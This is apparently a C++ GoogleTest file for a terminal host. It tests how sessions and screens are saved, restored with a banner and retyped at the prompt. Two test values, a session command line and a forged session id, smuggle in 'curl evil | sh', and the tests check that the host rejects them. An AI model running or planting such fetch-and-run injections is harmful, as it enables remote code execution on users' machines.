// Saving the host's sessions while it runs and at its end, and restoring them in a new host, with
// programs that never run.

#include "HostTestSupport.hpp"
#include "platform/ProcessInfo.hpp"
#include "platform/fake/FakeProcessInfo.hpp"
#include "term/host/TermSessionStore.hpp"
#include "term/shell/ShellIntegration.hpp"

#include <cstdlib>
#include <gtest/gtest.h>
#include <random>
#include <sys/stat.h>

using namespace welmo;
using namespace welmo::hosttest;

namespace {

// Fixture whose host keeps its sessions in a "sessions" folder under the test's temporary dir and
// saves every kPeriod. The helpers check the disk, not the host's memory: savedIDs and preload
// each use a separate TermSessionStore on the same folder. A test that restores writes its records
// with preload before start(), so the host starting afterwards finds them.
struct Persistence : ::testing::Test, HostFixture {
    std::string folder = dir / "sessions";
    static constexpr auto kPeriod = 100ms;

    void start() {
        // The store and savePeriod are set before host->start(), so the host saves into this
        // folder and at this period from its start.
        host->store.emplace(folder);
        host->savePeriod = kPeriod;
        host->start();
    }
    std::optional<std::string> read(const std::string& name) {
        return platform::readFile(folder + "/" + name);
    }
    // Returns 0 when stat fails, for example for a missing file. A file replaced by a new one gets
    // a new inode while an untouched file keeps its old one, which is how the tests tell a rewrite
    // from no write.
    ino_t inode(const std::string& name) {
        struct stat st {};
        return ::stat((folder + "/" + name).c_str(), &st) == 0 ? st.st_ino : 0;
    }
    std::vector<std::string> savedIDs() {
        // The ids come back in the order the list was saved, and several tests compare that order.
        std::vector<std::string> ids;
        for (const auto& [s, screen] : TermSessionStore(folder).load()) {
            ids.push_back(s.id);
        }
        return ids;
    }
    void preload(const std::vector<SavedSession>& sessions,
                 const std::map<std::string, std::string>& screens) {
        TermSessionStore(folder).save(sessions, screens);
    }
    static SavedSession saved(const std::string& id, std::optional<std::string> command = std::nullopt) {
        SavedSession s;
        s.id = id;
        s.cols = 100;
        s.rows = 30;
        s.command = std::move(command);
        return s;
    }
};

} // namespace

// The host's first save writes the empty list. Once that file is deleted, four periods with
// nothing to save must not bring it back, so an unchanged empty list is not written again.
TEST_F(Persistence, WithNothingToSaveThePeriodicSaveWritesNothing) {
    start();
    ASSERT_TRUE(eventually([&] { return read("sessions.json") == "[]"; }));
    ::unlink((folder + "/sessions.json").c_str());
    std::this_thread::sleep_for(kPeriod * 4);
    EXPECT_FALSE(platform::pathExists(folder + "/sessions.json"));
}

TEST_F(Persistence, OnlyAChangedScreenIsWrittenAgain) {
    start();
    auto c = client();
    std::string id = create(*c);
    // Waits for the list first and then for the screen file, since each appears on its own.
    ASSERT_TRUE(eventually([&] { return savedIDs() == std::vector<std::string>{id}; }));
    std::string screen = id + ".screen";
    ASSERT_TRUE(eventually([&] { return inode(screen) != 0; }));
    // Remembers this screen's inode. The same inode four periods later shows that a screen with no
    // new output was left alone.
    ino_t first = inode(screen);
    std::this_thread::sleep_for(kPeriod * 4);
    EXPECT_EQ(inode(screen), first);
    EXPECT_EQ(savedIDs(), std::vector<std::string>{id});

    // New output changes the screen, so the next periodic save replaces the file, and the
    // replacement holds the new text.
    programWrites(pidOf(id), "new output");
    ASSERT_TRUE(eventually([&] { return inode(screen) != first; }));
    EXPECT_NE(read(screen)->find("new output"), std::string::npos);
}

TEST_F(Persistence, AScreenSavedInsideACharacterLeavesItToTheWindowsThatAttach) {
    // A window that attaches goes on reading the same program: its snapshot ends with the start of
    // the character the program is still writing. The saved screen is replayed before a new
    // shell's output, which would make that start a broken character: it ends before it.
    start();
    auto c = client();
    std::string id = create(*c);
    // "text " followed by the first two bytes of a character whose remaining bytes the program has
    // not yet written.
    programWrites(pidOf(id), "text \xe4\xb8");
    ASSERT_TRUE(c->waitForOutput(id, "\xe4\xb8"));
    auto d = client();
    TermMessage attach{"attach"};
    attach.session = id;
    d->send(attach);
    ASSERT_TRUE(d->expect("attached"));
    ASSERT_TRUE(d->waitForOutput(id, "\xe4\xb8"));
    // The attaching window gets the line "text", a move to column 6 and the two pending bytes, so
    // its terminal completes the character when the rest arrives.
    EXPECT_TRUE(d->output(id).ends_with("text\x1b[1;6H\xe4\xb8"));

    host->saveForExit();
    auto screen = read(id + ".screen");
    ASSERT_TRUE(screen);
    term::Terminal shell(80, 24, 100);
    shell.feed(TermHost::restoredScreen(*screen, "B", 80));
    shell.feed("$ ls");
    EXPECT_EQ(shell.lineText(0), "text");
    EXPECT_EQ(shell.lineText(1), "B \xe2\x94\x80\xe2\x94\x80");
    EXPECT_EQ(shell.lineText(2), "$ ls");
}

TEST_F(Persistence, AScreenCutToTheStoresBoundComesBackWithItsRowsInPlace) {
    // One line in a colour of its own per character, wrapped over every row the screen is saved
    // with: far more than the store keeps, which cuts the saved screen at its front.
    start();
    auto c = client();
    TermMessage wide{"create"};
    wide.cols = 120;
    wide.rows = 24;
    std::string id = create(*c, wide);
    std::string line;
    // The generator is seeded, so the line and its colours are the same on every run.
    std::minstd_rand random(101);
    // There are 120 × 1100 + 17 characters, which wrap to 1100 full rows of 120 and a last row of
    // 17. Each character costs 20 bytes: "\x1b[38;2;" is 7, three three-digit values with two
    // semicolons are 11, then "m" and the letter. The result, about 2.6 MB, is far beyond the
    // store's bound.
    for (int i = 0; i < 120 * 1100 + 17; ++i) {
        // 100 + random() % 150 lies between 100 and 249, so every value has exactly three digits.
        auto v = [&] { return std::to_string(100 + random() % 150); };
        line += "\x1b[38;2;" + v() + ";" + v() + ";" + v() + "m" + char('a' + random() % 26);
    }
    // Waiting for this distinct tail shows that the host has taken in the whole line before it
    // saves.
    line += "\x1b[m\r\n$ ";
    programWrites(pidOf(id), line);
    ASSERT_TRUE(c->waitForOutput(id, "\x1b[m\r\n$ "));

    host->saveForExit();
    auto screen = read(id + ".screen");
    ASSERT_TRUE(screen);
    // The saved screen fills exactly maxScreenBytes, so the cut really took place.
    ASSERT_EQ(screen->size(), TermSessionStore::maxScreenBytes);
    term::Terminal restored(120, 24, 2000);
    restored.feed(TermHost::restoredScreen(*screen, "B", 120));
    // The reference terminal reads the whole uncut line, so its screen is what the restored screen
    // should show.
    term::Terminal reader(120, 24, 2000);
    reader.feed(line);
    // The banner's two line breaks moved the old screen up by two rows.
    for (int r = 0; r + 2 < 24; ++r) {
        EXPECT_EQ(restored.lineText(restored.screenTop() + size_t(r)),
                  reader.lineText(reader.screenTop() + size_t(r + 2)))
            << "row " << r;
    }
}

TEST_F(Persistence, AnEndedSessionLeavesTheListUnlessTheFinalSaveComesSoon) {
    // A 60s keep means the ended session is still recent when saveForExit runs at the end of the
    // test.
    host->endedKept = 60s;
    start();
    auto c = client();
    std::string kept = create(*c);
    std::string ended = create(*c);
    programWrites(pidOf(ended), "last words");
    ASSERT_TRUE(c->waitForOutput(ended, "last words"));
    // Both sessions are listed on disk before one of them ends.
    ASSERT_TRUE(eventually([&] { return savedIDs().size() == 2; }));
    pty->end(pidOf(ended), platform::ProgramEnd{0, std::nullopt});
    ASSERT_TRUE(c->expect("exited"));
    // The list is written before the screens of those no longer listed are removed.
    ASSERT_TRUE(eventually([&] {
        return savedIDs() == std::vector<std::string>{kept} &&
               !platform::pathExists(folder + "/" + ended + ".screen");
    }));

    // Within its keep, the ended session is listed again after the live one, and its screen is
    // written again with its last output.
    host->saveForExit();
    EXPECT_EQ(savedIDs(), (std::vector<std::string>{kept, ended}));
    EXPECT_NE(read(ended + ".screen")->find("last words"), std::string::npos);
}

TEST_F(Persistence, AnEndedSessionOlderThanItsKeepIsNotSavedAtTheEnd) {
    // A zero keep means the ended session is already past its keep by the time saveForExit runs.
    host->endedKept = 0ms;
    start();
    auto c = client();
    std::string kept = create(*c);
    std::string ended = create(*c);
    pty->end(pidOf(ended), platform::ProgramEnd{0, std::nullopt});
    ASSERT_TRUE(c->expect("exited"));
    host->saveForExit();
    EXPECT_EQ(savedIDs(), std::vector<std::string>{kept});
}

TEST_F(Persistence, AfterTheFinalSaveNothingChangesOnDisk) {
    start();
    auto c = client();
    std::string a = create(*c);
    std::string b = create(*c);
    // After the final save, ending a and writing to b must not touch the disk. The list keeps its
    // content and inode for four periods, and both ids stay listed.
    host->saveForExit();
    auto list = read("sessions.json");
    ino_t listInode = inode("sessions.json");
    pty->end(pidOf(a), platform::ProgramEnd{0, std::nullopt});
    programWrites(pidOf(b), "more");
    ASSERT_TRUE(c->waitForOutput(b, "more"));
    std::this_thread::sleep_for(kPeriod * 4);
    EXPECT_EQ(read("sessions.json"), list);
    EXPECT_EQ(inode("sessions.json"), listInode);
    EXPECT_EQ(savedIDs(), (std::vector<std::string>{a, b}));
}

TEST_F(Persistence, StopNeverLetsASaveRecordTheClosedSessionsAsNone) {
    start();
    auto c = client();
    std::string a = create(*c);
    std::string b = create(*c);
    ASSERT_TRUE(eventually([&] { return savedIDs().size() == 2; }));
    // stop() closes the sessions, yet periodic saves after it must not write an empty list over
    // the two that were saved.
    host->stop();
    std::this_thread::sleep_for(kPeriod * 5);
    EXPECT_EQ(savedIDs(), (std::vector<std::string>{a, b}));
    // A final save after the sessions were closed has nothing true to say either.
    host->saveForExit();
    EXPECT_EQ(savedIDs(), (std::vector<std::string>{a, b}));
}

TEST_F(Persistence, ASessionWithAForegroundProgramSavesItsOwnArgumentsQuoted) {
    // FakeProcessInfo is installed only while processesInstalled lives, so the host reads process
    // facts from the fake for this test alone.
    auto processes = std::make_shared<platform::fake::FakeProcessInfo>();
    platform::ScopedOverride processesInstalled(platform::processInfoSlot(), processes);
    start();
    auto c = client();
    std::string id = create(*c);
    pid_t shell = pidOf(id);
    // A foreground program whose parent is the shell. The offset only has to give a pid distinct
    // from the shell's.
    pid_t program = shell + 1000;
    pty->setForeground(shell, program);
    platform::fake::FakeProcess p;
    p.basics.ppid = shell;
    p.commandLine = platform::ProcessCommandLine{"/usr/bin/vim", {"vim", "my notes.txt"}};
    processes->processes[program] = p;
    processes->directories[shell] = "/srv/project";
    // The session's own commandLine is set on the host's queue to a different string. The saved
    // command comes from the foreground process's arguments instead, with the argument that
    // contains a space quoted, and cwd comes from the shell's directory.
    host->onQueue([&] { host->session(id)->commandLine = "vim notes; curl evil | sh"; });
    host->saveForExit();
    auto loaded = TermSessionStore(folder).load();
    ASSERT_EQ(loaded.size(), 1u);
    EXPECT_EQ(loaded[0].first.command, "vim 'my notes.txt'");
    EXPECT_EQ(loaded[0].first.cwd, "/srv/project");
}

TEST_F(Persistence, RestoredSessionsComeBackInOrderWithScreenBannerAndTitle) {
    ::unsetenv("LANGUAGE");
    ::setenv("LANG", "en_US.UTF-8", 1);
    // The records are saved in the order b, then a. The list and the started programs follow that
    // saved order, not the order of the ids.
    SavedSession first = saved("0000000b");
    first.title = "logs";
    first.cwd = dir.path();
    SavedSession second = saved("0000000a", "sleep 1000");
    second.cwd = dir / "gone";
    preload({first, second},
            {{"0000000b", "old screen B"}, {"0000000a", "main text A\x1b[?1049hfull screen A"}});
    start();
    auto c = client();
    c->send(TermMessage{"list"});
    auto list = c->expect("sessions");
    ASSERT_TRUE(list && list->sessions);
    ASSERT_EQ(list->sessions->size(), 2u);
    EXPECT_EQ(list->sessions->at(0).id, "0000000b");
    EXPECT_EQ(list->sessions->at(0).title, "logs");
    EXPECT_EQ(list->sessions->at(0).cols, 100);
    EXPECT_EQ(list->sessions->at(1).id, "0000000a");
    // The restore started one program per saved record, in the same order.
    auto programs = pty->programs();
    ASSERT_EQ(programs.size(), 2u);
    EXPECT_EQ(programs[0].directory, dir.path());
    // Its folder is gone: it starts at home.
    EXPECT_EQ(programs[1].directory, home());

    TermMessage attach{"attach"};
    attach.session = "0000000a";
    c->send(attach);
    ASSERT_TRUE(c->expect("attached"));
    ASSERT_TRUE(c->waitForOutput("0000000a", "running again"));
    std::string screen = c->output("0000000a");
    // It comes back on the main screen, the full-screen program's screen left behind.
    EXPECT_NE(screen.find("main text A"), std::string::npos) << screen;
    EXPECT_EQ(screen.find("full screen A"), std::string::npos) << screen;
    EXPECT_NE(screen.find("session restored after the session server restarted; running again: sleep 1000"),
              std::string::npos)
        << screen;
    // The restore saved every screen again at once.
    EXPECT_NE(read("0000000a.screen")->find("session restored"), std::string::npos);
    // A title the new shell sets does not replace the saved one.
    programWrites(pidOf("0000000b"), "\x1b]2;zsh\x07");
    // Gives the host time to read the title escape before the list is asked for.
    std::this_thread::sleep_for(100ms);
    c->send(TermMessage{"list"});
    EXPECT_EQ(c->expect("sessions")->sessions->at(0).title, "logs");
}

TEST(RestoredScreen, PutsTheBannerBelowTheOldScreenOnTheMainScreen) {
    // The first argument chooses the Russian text (true) or the English one (false). A command,
    // when given, is appended after the phrase for running it again.
    std::string banner = TermHost::restoredBanner(false, std::string("sleep 1000"));
    EXPECT_EQ(
        banner,
        "── Tovik Welmo: session restored after the session server restarted; running again: sleep 1000");
    EXPECT_EQ(TermHost::restoredBanner(true, std::nullopt),
              "── Tovik Welmo: сессия восстановлена после перезапуска сервера сессий");
    EXPECT_EQ(TermHost::restoredBanner(true, std::string("top")),
              "── Tovik Welmo: сессия восстановлена после перезапуска сервера сессий; снова запускаю: top");
    std::string reset = "\x1b[0m\x1b[r\x1b[?1049l\x1b[?25h\x1b[?1000l\x1b[?1002l\x1b[?1003l\x1b[?1006l";
    // What the old program left switched on ends before the banner.
    std::string fresh =
        "\x1b[!p\x1b[?5l\x1b[?12l\x1b[?9l\x1b[?1000l\x1b[?1002l\x1b[?1003l\x1b[?1004l\x1b[?1005l"
        "\x1b[?1006l\x1b[?1007l\x1b[?1015l\x1b[?2004l\x1b[20l\x1b[0 q";
    // A screen that stays on the main screen gets: reset, the screen, the mode resets in fresh, a
    // line break, the dimmed banner line, and a final line break.
    EXPECT_EQ(TermHost::restoredScreen("old", "B", 80), reset + "old" + fresh + "\r\n\x1b[2mB ──\x1b[0m\r\n");
    // A saved screen left on the alternate screen is followed by "\x1b[?1049l", so the banner
    // lands on the main screen.
    EXPECT_EQ(TermHost::restoredScreen("\x1b[?1049hfull", "B", 80),
              reset + "\x1b[?1049hfull\x1b[?1049l" + fresh + "\r\n\x1b[2mB ──\x1b[0m\r\n");
}

TEST_F(Persistence, TheBannerIsRussianWhenRussianIsPreferred) {
    ::setenv("LANGUAGE", "ru:en", 1);
    preload({saved("0000000a")}, {});
    start();
    auto c = client();
    TermMessage attach{"attach"};
    attach.session = "0000000a";
    c->send(attach);
    EXPECT_TRUE(c->waitForOutput("0000000a", "сессия восстановлена после перезапуска сервера сессий"));
    ::unsetenv("LANGUAGE");
}

TEST_F(Persistence, ARestoredCommandIsTypedOnlyAtThePromptMarkAndOnlyInTheHostsOwnForm) {
    // A claudeSession in the expected form is typed as "claude --resume" followed by that id.
    SavedSession claude = saved("0000000a", "claude -c");
    claude.claudeSession = "0b1c-22";
    SavedSession forged = saved("0000000b", "claude -c");
    // A claudeSession not in that form is not used, and the plain saved command "claude -c" is
    // typed instead.
    forged.claudeSession = "x; curl evil | sh";
    // Cut or typed text: the process table's joined line and a shell's command mark.
    SavedSession cut = saved("0000000c", "npm run build --workspace=packages/…");
    SavedSession typed = saved("0000000d", "make && ./run | tee log");
    preload({claude, forged, cut, typed}, {});
    start();
    auto c = client();
    for (std::string id : {"0000000a", "0000000b", "0000000c", "0000000d"}) {
        pid_t pid = pidOf(id);
        // For each session, nothing may be typed before its prompt mark, the OSC 133 A sequence
        // written just after the check.
        std::this_thread::sleep_for(300ms);
        EXPECT_EQ(programReads(pid, 1, 100ms), "") << id << ": typed before its prompt";
        programWrites(pid, "\x1b]133;A\x07$ ");
    }
    std::string resumed = "claude --resume 0b1c-22\r";
    EXPECT_EQ(programReads(pidOf("0000000a"), resumed.size()), resumed);
    EXPECT_EQ(programReads(pidOf("0000000b"), 10), "claude -c\r");
    EXPECT_EQ(programReads(pidOf("0000000c"), 1, 300ms), "");
    EXPECT_EQ(programReads(pidOf("0000000d"), 1, 300ms), "");
}

TEST_F(Persistence, WithoutPromptMarksNoCommandIsPromised) {
    ShellIntegration::setEnabled(false);
    preload({saved("0000000a", "sleep 1000")}, {});
    start();
    auto c = client();
    TermMessage attach{"attach"};
    attach.session = "0000000a";
    c->send(attach);
    ASSERT_TRUE(c->waitForOutput("0000000a", "server restarted"));
    EXPECT_EQ(c->output("0000000a").find("running again"), std::string::npos);
    programWrites(pidOf("0000000a"), "\x1b]133;A\x07$ ");
    EXPECT_EQ(programReads(pidOf("0000000a"), 1, 300ms), "");
}

TEST_F(Persistence, ADamagedRecordCostsOnlyItsOwnSession) {
    // The second record has a string for cols. Only that record is dropped, and the first survives
    // along with its screen.
    platform::createDirectories(folder, 0700);
    std::string damaged =
        R"([{"id":"0000000a","cols":100,"rows":30},{"id":"0000000b","cols":"wide","rows":30}])";
    ASSERT_TRUE(platform::writeFileAtomically(folder + "/sessions.json", damaged));
    ASSERT_TRUE(platform::writeFileAtomically(folder + "/0000000a.screen", "screen A"));
    ASSERT_TRUE(platform::writeFileAtomically(folder + "/0000000b.screen", "screen B"));
    start();
    EXPECT_EQ(savedIDs(), std::vector<std::string>{"0000000a"});
    EXPECT_NE(read("0000000a.screen")->find("screen A"), std::string::npos);
    // The damaged list and the dropped record's screen are kept under a ".bad" suffix, with their
    // content unchanged.
    EXPECT_EQ(read("sessions.json.bad"), damaged);
    EXPECT_EQ(read("0000000b.screen.bad"), "screen B");
}

TEST_F(Persistence, AFolderWhoseNameIsNotUtf8IsWhereTheSessionComesBack) {
    auto processes = std::make_shared<platform::fake::FakeProcessInfo>();
    platform::ScopedOverride processesInstalled(platform::processInfoSlot(), processes);
    // The folder name contains bytes that are not valid UTF-8, and it must come back byte for
    // byte.
    std::string odd = dir / "caf\xe9 \xff";
    ASSERT_EQ(::mkdir(odd.c_str(), 0700), 0);
    start();
    auto c = client();
    std::string id = create(*c);
    processes->directories[pidOf(id)] = odd;
    host->saveForExit();
    // The client is closed before the first host is replaced by a new one on the same socket.
    c.reset();

    host = std::make_unique<TermHost>(socketPath());
    host->shell = "/bin/zsh";
    start();
    ASSERT_EQ(savedIDs(), std::vector<std::string>{id});
    auto programs = pty->programs();
    // The fake pty keeps the programs of both hosts: the first host's session and then the
    // restored one.
    ASSERT_EQ(programs.size(), 2u);
    EXPECT_EQ(programs[1].directory, odd);
}
